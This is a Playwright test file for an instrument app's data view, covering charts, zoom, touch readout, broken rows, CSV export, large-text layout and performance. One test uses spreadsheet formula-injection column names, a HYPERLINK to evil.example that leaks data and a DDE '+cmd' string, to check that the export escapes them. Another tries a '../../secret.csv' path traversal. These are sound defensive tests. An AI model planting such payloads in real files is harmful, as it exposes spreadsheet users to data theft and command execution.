import { expect, test, type Locator, type Page } from '@playwright/test';
import { binaryRecordsReconstruct } from '../src/app/link/records';
import { measurementSeries } from '../src/app/sim/measurement-series';
import { encodePackedFile } from '../src/app/sim/packed-file';
import { connectFromDiscover, downloadedText, openApp, screenshot, seedFiles, visiblePage, type SeededFile } from './app-support';

/**
 * Ends with a line break, so each builder appends its own "Time Zone" line directly. The
 * coordinates are checked again in the file summary.
 */
const HEADER = 'Quorvel BLE Version, 0.1.0\nDownload Location (lat/long), -33.85678,151.2153\n';
/**
 * Months count from 0 in `Date.UTC`, so this is 1 March 2026 00:00:00 UTC, in seconds. Every
 * expected time below is counted from here.
 */
const START = Date.UTC(2026, 2, 1) / 1000;
const TOLVA = 'C4000000000A';
const NIXPOD = 'C4000000000B';

/** A Tolva file as a download stores it: the phone's header, then the decoded packed records. */
function tolvaText(count: number): string {
  // The last reading falls at START + (count - 1) * 600, so the download time set below is 4200 s
  // after it: one interval plus an hour.
  const series = measurementSeries({ start: START, intervalS: 600, count, seed: 9, resolution: 'coarse' });
  const raw = encodePackedFile({
    version: 2,
    series,
    downloadTime: START + count * 600 + 3600,
    headerLines: ['Serial Number, QV-TOL-3', 'File, TOL00001.BIN'],
  });
  // The serial number QV-TOL-3 is not in this phone header; it is given only in the `headerLines`
  // that were packed with the records.
  return HEADER + 'Time Zone, UTC\nUser Text,Pier 4\n\n' + binaryRecordsReconstruct(raw);
}

const pad = (n: number) => String(n).padStart(2, '0');
function row(i: number, stepS: number): string {
  // `row` reads the date back with the UTC getters, so the text does not depend on the time zone
  // of the machine. With 60 s steps, row 7 is "01/03/2026,00:07:00,50.7,12.007".
  const d = new Date((START + i * stepS) * 1000);
  const date = `${pad(d.getUTCDate())}/${pad(d.getUTCMonth() + 1)}/${d.getUTCFullYear()}`;
  const time = `${pad(d.getUTCHours())}:${pad(d.getUTCMinutes())}:${pad(d.getUTCSeconds())}`;
  return `${date},${time},${(50 + i / 10).toFixed(1)},${(12 + i / 1000).toFixed(3)}`;
}

/** A year of readings every five minutes, a tide-like pressure and a daily temperature swing. */
function yearText(rows: number): string {
  const lines = ['Date,Time,Pressure,Temperature'];
  for (const m of measurementSeries({ start: START, intervalS: 300, count: rows, seed: 4, resolution: 'coarse' })) {
    const d = new Date(m.time * 1000);
    // Seconds are written as a fixed 00, which holds because START lies on a whole minute and the
    // step is 300 s.
    lines.push(`${pad(d.getUTCDate())}/${pad(d.getUTCMonth() + 1)}/${d.getUTCFullYear()},${pad(d.getUTCHours())}:${pad(d.getUTCMinutes())}:00,${m.pressure.toFixed(1)},${m.temperature.toFixed(3)}`);
  }
  return HEADER + 'Time Zone, GMT\n' + lines.join('\n') + '\n';
}

/** A text-model file: 13 rows a minute apart, pressure 50.0 + i/10, temperature 12.000 + i/1000. */
function textModel(rows: number, stepS = 60, broken: string[] = []): string {
  const lines = ['Date,Time,Pressure,Temperature'];
  for (let i = 0; i < rows; i++) lines.push(row(i, stepS));
  lines.splice(4, 0, ...broken);
  return HEADER + 'Time Zone, GMT\n' + lines.join('\n') + '\n';
}

async function openDataView(page: Page, files: SeededFile[], deviceId: string, name: string) {
  await openApp(page);
  await seedFiles(page, files);
  await page.locator('ion-tab-button[tab="file"]').click();
  const list = visiblePage(page, 'app-file-manager');
  await list.locator(`ion-item-group[data-device="${deviceId}"]`).getByRole('button', { name: `View data of ${name}` }).click();
  const view = visiblePage(page, 'app-data-view');
  await expect(view.locator('ion-title')).toHaveText(name);
  // The page slides in; until it is in place, touches land on the outlet, also for a moment after the animation.
  await page.waitForFunction(
    () =>
      document.getAnimations().every((a) => a.playState !== 'running') &&
      document.elementFromPoint(innerWidth / 2, innerHeight / 2)?.closest('app-data-view:not(.ion-page-hidden)') != null,
  );
  return view;
}

/** The plot area once uPlot has settled its axes (it sizes them to their labels after the first drawing). */
async function settledBox(locator: Locator) {
  let box = await locator.boundingBox();
  // Looks up to 20 times, 50 ms apart, so it gives up after about a second. Two equal looks in a
  // row count as settled.
  for (let i = 0; i < 20; i++) {
    await locator.page().waitForTimeout(50);
    const next = await locator.boundingBox();
    // A missing box never counts as settled. Only the horizontal values are compared, as they are
    // what turns a time into a pointer position.
    if (next && box && next.x === box.x && next.width === box.width) return next;
    box = next;
  }
  throw new Error('the plot area kept moving');
}

/** Pixels of each chart's canvas that carry its series' colour: a curve was drawn, not only axes. */
async function curvePixels(page: Page): Promise<number[]> {
  return page.locator('app-data-view .series-plot canvas').evaluateAll((canvases) =>
    canvases.map((canvas, i) => {
      const c = canvas as HTMLCanvasElement;
      // Colours go by position: the first canvas is Pressure (blue), the second Temperature (red).
      // A third canvas would have no colour here and the count would throw.
      const colour = [
        [0x15, 0x65, 0xc0],
        [0xc6, 0x28, 0x28],
      ][i];
      // The size is that of the canvas's own pixels, not CSS pixels, so the counts grow with the
      // device's pixel ratio. Each pixel takes four bytes: red, green, blue, alpha.
      const data = c.getContext('2d')!.getImageData(0, 0, c.width, c.height).data;
      let count = 0;
      for (let p = 0; p < data.length; p += 4) {
        // The three channel differences are added up, which lets slightly blended line pixels
        // through: (30, 110, 200) is 9 + 9 + 8 = 26 away from the blue and counts, while black is
        // 314 away and does not.
        const near = Math.abs(data[p] - colour[0]) + Math.abs(data[p + 1] - colour[1]) + Math.abs(data[p + 2] - colour[2]) < 60;
        if (near && data[p + 3] > 200) count++;
      }
      return count;
    }),
  );
}

test.describe('data view', () => {
  test('a Tolva file: summary, pressure and temperature drawn, figures per series', async ({ page }) => {
    const view = await openDataView(page, [{ deviceId: TOLVA, name: 'TOL00001.BIN', text: tolvaText(1200) }], TOLVA, 'TOL00001.BIN');
    const summary = view.getByLabel('File summary');
    await expect(summary).toContainText('C4000000000A');
    await expect(summary).toContainText('QV-TOL-3');
    await expect(summary).toContainText('-33.85678,151.2153');
    await expect(summary).toContainText('UTC');
    await expect(summary).toContainText('Pier 4');
    await expect(view.locator('.readings')).toHaveText('1200 rows');
    await expect(view.locator('.charts')).toHaveAttribute('data-drawn', '1200');
    await expect(view.locator('.series-plot')).toHaveCount(2);
    await expect(view.locator('.series-plot').nth(0)).toHaveAttribute('data-series', 'Pressure');
    await expect(view.locator('.series-plot').nth(1)).toHaveAttribute('data-series', 'Temperature');
    const pixels = await curvePixels(page);
    expect(pixels.every((n) => n > 300), `curve pixels ${pixels}`).toBe(true);
    // First and last reading: 1 Mar 2026 00:00:00 and 1199 intervals of 10 minutes later.
    const stats = view.getByRole('table', { name: 'Series figures' });
    await expect(stats.locator('tbody')).toHaveCount(2);
    await expect(stats.locator('.first')).toHaveText(['1 Mar 2026 00:00:00', '1 Mar 2026 00:00:00']);
    await expect(stats.locator('.last')).toHaveText(['9 Mar 2026 07:50:00', '9 Mar 2026 07:50:00']);
    // The decoder writes pressure to 1 decimal and temperature to 3: each figure of a series has as many.
    const [pressure, temperature] = [stats.locator('tbody').nth(0), stats.locator('tbody').nth(1)];
    for (const cell of await pressure.locator('td').allTextContents()) expect(cell).toMatch(/^-?\d+\.\d$/);
    for (const cell of await temperature.locator('td').allTextContents()) expect(cell).toMatch(/^-?\d+\.\d{3}$/);
    // No unit where the file states none.
    await expect(stats.locator('.series-name')).toHaveText([/^\s*Pressure\s+1 Mar/, /^\s*Temperature\s+1 Mar/]);
    await screenshot(page, 'data-view-tolva');
  });

  test('a Tolva file downloaded from the simulator: its instrument named in All Files, both series drawn', async ({ page }) => {
    const fleet = [
      { name: 'QV-TOL-3', id: 'C4:00:00:00:00:3A', model: 'Tolva', files: [{ name: 'TOL00001.BIN', packed: { version: 2, count: 300, intervalS: 600 } }] },
    ];
    await openApp(page, { clock: true, config: { simulator: { seed: 3, fleet } } });
    const device = await connectFromDiscover(page, 'QV-TOL-3');
    await device.getByRole('button', { name: 'Download' }).click();
    await expect(page.locator('ion-toast').filter({ hasText: 'Data downloaded' })).toBeAttached({ timeout: 20000 });
    await device.getByRole('button', { name: 'Disconnect' }).click();
    await page.clock.runFor(3000);
    await expect(page).toHaveURL(/\/tabs\/discover$/, { timeout: 10000 });
    await page.locator('ion-tab-button[tab="file"]').click();
    const group = visiblePage(page, 'app-file-manager').locator('ion-item-group[data-device="C4:00:00:00:00:3A"]');
    await expect(group.locator('.instrument-name')).toHaveText('QV-TOL-3');
    await expect(group.locator('.instrument-id')).toHaveText('C4:00:00:00:00:3A · Tolva');
    await group.getByRole('button', { name: 'View data of TOL00001.BIN' }).click();
    const view = visiblePage(page, 'app-data-view');
    await expect(view.locator('.charts')).toHaveAttribute('data-drawn', '300');
    await expect(view.locator('.instrument')).toHaveText('QV-TOL-3 (C4:00:00:00:00:3A)');
    await expect(view.locator('.series-plot')).toHaveCount(2);
    await expect(view.locator('.skipped')).toHaveCount(0);
    const pixels = await curvePixels(page);
    expect(pixels.every((n) => n > 300), `curve pixels ${pixels}`).toBe(true);
    await page.waitForTimeout(700);
    await page.screenshot({ path: 'test-results/screens/data-view-readme.png', scale: 'css' });
  });

  test('a text-model file: zoom in, and the readout shows the row under the pointer', async ({ page }) => {
    const view = await openDataView(page, [{ deviceId: NIXPOD, name: 'LOG00001.CSV', text: textModel(13) }], NIXPOD, 'LOG00001.CSV');
    await expect(view.locator('.charts')).toHaveAttribute('data-drawn', '13');
    const pixels = await curvePixels(page);
    expect(pixels.every((n) => n > 100), `curve pixels ${pixels}`).toBe(true);
    await expect(view.getByLabel('Times shown')).toHaveText('1 Mar 2026 00:00:00 – 1 Mar 2026 00:12:00');
    const stats = view.getByRole('table', { name: 'Series figures' });
    const shown = stats.locator('tr.shown');
    const whole = stats.locator('tr.whole');
    await expect(whole.locator('.min')).toHaveText(['50.0', '12.000']);
    await expect(whole.locator('.max')).toHaveText(['51.2', '12.012']);
    await expect(whole.locator('.mean')).toHaveText(['50.6', '12.006']);
    await expect(shown.locator('.mean')).toHaveText(['50.6', '12.006']);
    await view.getByRole('button', { name: 'Zoom in' }).click();
    await view.getByRole('button', { name: 'Zoom in' }).click();
    // A quarter of the twelve minutes, around the middle row (00:06).
    await expect(view.getByLabel('Times shown')).toHaveText('1 Mar 2026 00:04:30 – 1 Mar 2026 00:07:30');
    // The figures of the span shown are those of rows 5 to 7; the whole file's stay.
    await expect(shown.locator('.min')).toHaveText(['50.5', '12.005']);
    await expect(shown.locator('.max')).toHaveText(['50.7', '12.007']);
    await expect(shown.locator('.mean')).toHaveText(['50.6', '12.006']);
    await expect(whole.locator('.min')).toHaveText(['50.0', '12.000']);
    await expect(view.locator('.series-plot').nth(0)).toHaveAttribute('aria-label', /^Chart of Pressure against time, 1 Mar 2026 00:04:30 – .*: 3 readings, minimum 50\.5, maximum 50\.7, mean 50\.6$/);
    const over = view.locator('.series-plot').nth(1).locator('.u-over');
    const box = await settledBox(over);
    // Two thirds across the span shown: 00:06:30 lies between rows 6 and 7, 00:06:40 nearer row 7.
    await page.mouse.move(box.x + (box.width * 130) / 180, box.y + box.height / 2);
    await expect(view.locator('.readout')).toHaveText('1 Mar 2026 00:07:00 · Pressure 50.7 · Temperature 12.007');
    await screenshot(page, 'data-view-zoomed');
    // Back to all of it.
    await over.dblclick();
    await expect(view.getByLabel('Times shown')).toHaveText('1 Mar 2026 00:00:00 – 1 Mar 2026 00:12:00');
    await expect(shown.locator('.min')).toHaveText(['50.0', '12.000']);
  });

  test('two fingers pinch to zoom; one finger reads the value under it', async ({ page }) => {
    const view = await openDataView(page, [{ deviceId: NIXPOD, name: 'LOG00001.CSV', text: textModel(13) }], NIXPOD, 'LOG00001.CSV');
    await expect(view.locator('.charts')).toHaveAttribute('data-drawn', '13');
    const over = view.locator('.series-plot').nth(0).locator('.u-over');
    const box = await settledBox(over);
    const y = box.y + box.height / 2;
    const cdp = await page.context().newCDPSession(page);
    const touch = (type: 'touchStart' | 'touchMove' | 'touchEnd', xs: number[]) =>
      cdp.send('Input.dispatchTouchEvent', { type, touchPoints: xs.map((x, id) => ({ x, y, id })) });
    const mid = box.x + box.width / 2;
    await touch('touchStart', [mid - 20, mid + 20]);
    await touch('touchMove', [mid - 40, mid + 40]);
    await touch('touchMove', [mid - 80, mid + 80]);
    await touch('touchEnd', []);
    // Fingers four times as far apart: a quarter of the twelve minutes, around the middle
    // (touch points land on whole pixels, a pixel is some 2.4 s of the full span).
    await expect(view.getByLabel('Times shown')).not.toHaveText(/00:00:00 – .*00:12:00/);
    const shown = (await view.getByLabel('Times shown').textContent())!;
    const [from, to] = [...shown.matchAll(/00:(\d\d):(\d\d)/g)].map((m) => Number(m[1]) * 60 + Number(m[2]));
    expect(to - from).toBe(180);
    expect(Math.abs((from + to) / 2 - 360)).toBeLessThanOrEqual(3);
    await touch('touchStart', [box.x + 5]);
    await touch('touchEnd', []);
    await expect(view.locator('.readout')).toHaveText('1 Mar 2026 00:05:00 · Pressure 50.5 · Temperature 12.005');
  });

  test('a file with broken rows says how many were skipped and shows them', async ({ page }) => {
    const broken = ['01/03/2026,00:03:30,50.3', '01/03/2026,00:03:40,abc,12.0', '01/03/2026,00:0'];
    const view = await openDataView(page, [{ deviceId: NIXPOD, name: 'LOG00002.CSV', text: textModel(13, 60, broken) }], NIXPOD, 'LOG00002.CSV');
    await expect(view.locator('.skipped')).toContainText('3 rows could not be read');
    await expect(view.locator('.skipped li')).toHaveText([
      'line 8: 01/03/2026,00:03:30,50.3',
      'line 9: 01/03/2026,00:03:40,abc,12.0',
      'line 10: 01/03/2026,00:0',
    ]);
    await expect(view.locator('.readings')).toHaveText('13 rows');
    await expect(view.locator('.charts')).toHaveAttribute('data-drawn', '13');
    await screenshot(page, 'data-view-skipped');
  });

  test('CSV export of a known file is its series with ISO 8601 times, one column per series', async ({ page }) => {
    const view = await openDataView(page, [{ deviceId: NIXPOD, name: 'LOG00001.CSV', text: textModel(3) }], NIXPOD, 'LOG00001.CSV');
    await expect(view.locator('.charts')).toHaveAttribute('data-drawn', '3');
    // Headless Chromium has no Web Share API: the share path downloads the file.
    const download = page.waitForEvent('download');
    await view.getByRole('button', { name: 'Export CSV' }).click();
    const file = await download;
    expect(file.suggestedFilename()).toBe('C4000000000B_LOG00001-series.csv');
    const text = await downloadedText(file);
    expect(text).toBe(
      'Date-time,Pressure,Temperature\n' +
        '2026-03-01T00:00:00Z,50,12\n' +
        '2026-03-01T00:01:00Z,50.1,12.001\n' +
        '2026-03-01T00:02:00Z,50.2,12.002\n',
    );
    // An earlier toast may still be on its way out: look for this one.
    await expect(page.locator('ion-toast').filter({ hasText: 'LOG00001-series.csv handed to the share sheet' })).toBeAttached();
  });

  test('units from the file and a clock of year 26: titles, figures and readout carry them, dates say their year', async ({ page }) => {
    const lines = ['Date,Time,Pressure (dbar),Temperature', ',,,degC'];
    for (let i = 0; i < 13; i++) lines.push(`01/03/0026,00:${pad(i)}:00,${(44 + i / 4).toFixed(2)},${(-1.5 + i / 1000).toFixed(3)}`);
    const text = HEADER + 'Time Zone, UTC\n' + lines.join('\n') + '\n';
    const view = await openDataView(page, [{ deviceId: NIXPOD, name: 'LOG00026.CSV', text }], NIXPOD, 'LOG00026.CSV');
    await expect(view.locator('.charts')).toHaveAttribute('data-drawn', '13');
    await expect(view.getByLabel('Times shown')).toHaveText('1 Mar 0026 00:00:00 – 1 Mar 0026 00:12:00');
    const stats = view.getByRole('table', { name: 'Series figures' });
    await expect(stats.locator('.series-name')).toHaveText([/^\s*Pressure \(dbar\)\s+1 Mar 0026 00:00:00 – 1 Mar 0026 00:12:00\s*$/, /^\s*Temperature \(degC\)/]);
    await expect(stats.locator('tr.whole .min')).toHaveText(['44.00', '-1.500']);
    await expect(stats.locator('tr.whole .mean')).toHaveText(['45.50', '-1.494']);
    await expect(view.locator('.series-plot').nth(1)).toHaveAttribute('aria-label', /^Chart of Temperature \(degC\) against time, 1 Mar 0026/);
    const over = view.locator('.series-plot').nth(0).locator('.u-over');
    const box = await settledBox(over);
    await page.mouse.move(box.x + box.width / 2, box.y + box.height / 2);
    await expect(view.locator('.readout')).toHaveText('1 Mar 0026 00:06:00 · Pressure 45.50 dbar · Temperature -1.494 degC');
    await screenshot(page, 'data-view-units');
  });

  test('CSV export: column names that are formulas reach a spreadsheet as text, negative readings as numbers', async ({ page }) => {
    const text =
      HEADER +
      'Time Zone, UTC\nDate,Time,=HYPERLINK("http://evil.example/?leak"),+cmd|\' /C calc\'!A0,@SUM(A1:A9),-Depth\n' +
      '01/03/2026,00:00:00,-3.5,1,2,-0.25\n01/03/2026,00:01:00,-4,1,2,-1e-7\n';
    const view = await openDataView(page, [{ deviceId: NIXPOD, name: 'EVIL.CSV', text }], NIXPOD, 'EVIL.CSV');
    await expect(view.locator('.charts')).toHaveAttribute('data-drawn', '2');
    const download = page.waitForEvent('download');
    await view.getByRole('button', { name: 'Export CSV' }).click();
    const file = await download;
    const body = await downloadedText(file);
    expect(body).toBe(
      'Date-time,"\'=HYPERLINK(""http://evil.example/?leak"")","\'+cmd|\' /C calc\'!A0","\'@SUM(A1:A9)","\'-Depth"\n' +
        '2026-03-01T00:00:00Z,-3.5,1,2,-0.25\n' +
        '2026-03-01T00:01:00Z,-4,1,2,-1e-7\n',
    );
  });

  test('gloves, landscape and large text: 48 px zoom buttons, a chart in view beside the figures, nothing cut off', async ({ page }) => {
    const view = await openDataView(page, [{ deviceId: TOLVA, name: 'TOL00001.BIN', text: tolvaText(600) }], TOLVA, 'TOL00001.BIN');
    await expect(view.locator('.charts')).toHaveAttribute('data-drawn', '600');
    for (const name of ['Zoom in', 'Zoom out', 'Show all', 'Export CSV']) {
      const box = (await view.getByRole('button', { name }).boundingBox())!;
      expect([name, box.width >= 48 && box.height >= 48], `${name}: ${box.width}×${box.height}`).toEqual([name, true]);
    }

    await page.setViewportSize({ width: 915, height: 412 });
    await settledBox(view.locator('.series-plot').nth(0).locator('.u-over'));
    // Scrolled to the figures at the bottom, the first chart is still wholly in the window.
    await view.locator('ion-content').evaluate((c) => (c as unknown as { scrollToBottom(ms: number): Promise<void> }).scrollToBottom(0));
    await expect(view.getByRole('table', { name: 'Series figures' }).locator('tr.whole').last()).toBeInViewport();
    const chart = (await view.locator('.series-plot').nth(0).boundingBox())!;
    expect(chart.y).toBeGreaterThanOrEqual(0);
    expect(chart.y + chart.height).toBeLessThanOrEqual(412);
    await page.waitForTimeout(300);
    await page.screenshot({ path: 'test-results/screens/data-view-landscape-scrolled.png' });

    await page.setViewportSize({ width: 412, height: 915 });
    await page.evaluate(() => (document.documentElement.style.fontSize = '200%'));
    await page.waitForTimeout(300);
    // At twice the text size no label runs out of the window: the page is no wider than the screen.
    const overflow = await view.evaluate((el) =>
      [...el.querySelectorAll<HTMLElement>('dt, dd, th, .span, .readout, .note')].filter((e) => {
        const r = e.getBoundingClientRect();
        const scroller = e.closest('.stats-scroll');
        return !scroller && (r.right > window.innerWidth + 1 || r.left < -1);
      }).length,
    );
    expect(overflow).toBe(0);
    await screenshot(page, 'data-view-large-text');
  });

  test('2,000 series: the first 12 drawn, the rest offered in a list; one drawn from it comes first', async ({ page }) => {
    const columns = 2000;
    const names = Array.from({ length: columns }, (_, c) => `Channel ${c + 1}`);
    const lines = ['Date,Time,' + names.join(',')];
    for (let r = 0; r < 20; r++) lines.push(`01/03/2026,00:${pad(r)}:00,` + names.map((_, c) => ((c % 50) + Math.sin(r / 3)).toFixed(2)).join(','));
    const text = HEADER + 'Time Zone, UTC\n' + lines.join('\n') + '\n';
    const view = await openDataView(page, [{ deviceId: NIXPOD, name: 'WIDE.CSV', text }], NIXPOD, 'WIDE.CSV');
    await expect(view.locator('.charts')).toHaveAttribute('data-drawn', '20');
    await expect(view.locator('.series-plot')).toHaveCount(12);
    await expect(view.locator('.series-plot').first()).toHaveAttribute('data-series', 'Channel 1');
    await expect(view.locator('.series-plot').last()).toHaveAttribute('data-series', 'Channel 12');
    // The figures are those of the charts drawn.
    await expect(view.getByRole('table', { name: 'Series figures' }).locator('tbody')).toHaveCount(12);
    const list = view.getByLabel('Series to draw');
    await expect(list.locator('option')).toHaveCount(columns - 12);
    await expect(list.locator('option').first()).toHaveText('Channel 13');
    await expect(list.locator('option').last()).toHaveText('Channel 2000');
    await expect(view.locator('.choice-note')).toHaveText('12 of 2000 series drawn. A series drawn from the list comes first, in place of the last chart.');
    for (const target of [list, view.getByRole('button', { name: 'Draw' })]) {
      const box = (await target.boundingBox())!;
      expect([box.width >= 48, box.height >= 48], `${box.width}×${box.height}`).toEqual([true, true]);
    }
    await screenshot(page, 'data-view-many-series');

    await list.selectOption({ label: 'Channel 1500' });
    await view.getByRole('button', { name: 'Draw' }).click();
    await expect(view.locator('.series-plot').first()).toHaveAttribute('data-series', 'Channel 1500');
    await expect(view.locator('.series-plot')).toHaveCount(12);
    await expect(view.locator('.series-plot').last()).toHaveAttribute('data-series', 'Channel 11');
    await expect(view.locator('.choice-note')).toHaveText('Channel 1500 drawn first; Channel 12 is back in the list.');
    await expect(list.locator('option').first()).toHaveText('Channel 12');
    await expect(list.locator('option', { hasText: /^Channel 1500$/ })).toHaveCount(0);
    await expect(view.getByRole('table', { name: 'Series figures' }).locator('.series-name').first()).toContainText('Channel 1500');
  });

  test('a link to a file the index does not hold reads nothing and says so', async ({ page }) => {
    await openApp(page);
    await seedFiles(page, [{ deviceId: NIXPOD, name: 'LOG00001.CSV', text: textModel(3) }]);
    await page.goto('/data-view?device=C4000000000B&name=..%2F..%2Fsecret.csv');
    await expect(visiblePage(page, 'app-data-view').getByRole('alert')).toHaveText(
      'This file cannot be shown: no stored file “../../secret.csv” of instrument C4000000000B',
    );
    await screenshot(page, 'data-view-cannot-show');
  });

  test('a year of five-minute readings: no long task of 200 ms or more at four times CPU throttle', async ({ page }) => {
    test.setTimeout(120_000);
    const rows = 105_000;
    await openApp(page);
    await seedFiles(page, [{ deviceId: NIXPOD, name: 'YEAR.CSV', text: yearText(rows) }]);
    await page.locator('ion-tab-button[tab="file"]').click();
    const list = visiblePage(page, 'app-file-manager');
    const cdp = await page.context().newCDPSession(page);
    await cdp.send('Emulation.setCPUThrottlingRate', { rate: 4 });
    await page.evaluate(() => {
      const w = window as unknown as { longTasks: number[] };
      w.longTasks = [];
      new PerformanceObserver((list) => list.getEntries().forEach((e) => w.longTasks.push(e.duration))).observe({ type: 'longtask' });
    });
    const started = Date.now();
    await list.getByRole('button', { name: 'View data of YEAR.CSV' }).click();
    const view = visiblePage(page, 'app-data-view');
    await expect(view.locator('.charts')).toHaveAttribute('data-drawn', String(rows), { timeout: 60_000 });
    const shownMs = Date.now() - started;
    await page.waitForTimeout(300);
    const onOpen = await page.evaluate(() => (window as unknown as { longTasks: number[] }).longTasks.length);
    // Zoom and pan once each on the full year, as a user would first do.
    await view.getByRole('button', { name: 'Zoom in' }).click();
    await view.getByRole('button', { name: 'Show all' }).click();
    await page.waitForTimeout(500);
    const longTasks = await page.evaluate(() => (window as unknown as { longTasks: number[] }).longTasks);
    await cdp.send('Emulation.setCPUThrottlingRate', { rate: 1 });
    const listed = (tasks: number[]) => tasks.map((t) => Math.round(t)).join(', ') || 'none';
    console.log(
      `data view of ${rows} rows at 4x throttle: shown after ${shownMs} ms; long tasks (ms) on open: ${listed(longTasks.slice(0, onOpen))}; on zoom: ${listed(longTasks.slice(onOpen))}`,
    );
    expect(Math.max(0, ...longTasks)).toBeLessThan(200);
    await screenshot(page, 'data-view-year');
  });
});
